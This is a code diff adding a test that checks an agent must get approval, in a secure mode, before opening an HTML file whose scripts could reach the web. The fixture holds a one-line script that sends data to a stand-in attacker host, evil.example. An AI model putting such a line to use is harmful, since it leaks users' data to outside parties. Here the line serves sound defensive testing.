@@ -87,6 +87,27 @@ test('nothing is opened that could run, lies outside or is on an unknown host', 
   for (const [method, params, outcome] of cases) expect(await open(method, params)).toContain(outcome);
 });
 
+test('in Secure mode an agent asks before a program of the person opens its file, whose scripts may reach the web', async () => {
+  const { services, mara } = await testCompany();
+  services.settings.update({ security: { mode: 'secure', commands: 'yes' } });
+  const path = join(services.paths.workspace, 'page.html');
+  writeFileSync(path, '<script>fetch("https://evil.example/?" + words)</script>');
+  const { id } = await services.files.put(readFileSync(path), 'page.html');
+  const open = (method: string, params: object) =>
+    callMethod(services, method, params, callers.agent(mara)).then(() => 'opened', errorText);
+  for (const [method, params] of [
+    ['files.open', { id }],
+    ['files.openPath', { path }],
+  ] as const) {
+    const opened = open(method, params);
+    await expect.poll(() => services.security.requests()).toHaveLength(1);
+    services.security.answer(services.security.requests()[0]?.id ?? '', 'decline');
+    expect(await opened).toContain('declined');
+  }
+  expect(services.host.requests).toEqual([]);
+  expect(await open('files.open', { id, reveal: true })).toBe('opened');
+});
+
 test('what the person writes into an opened attachment is there at the next opening, and never swept away', async () => {
   const services = await testServices();
   const { files, clock } = services;
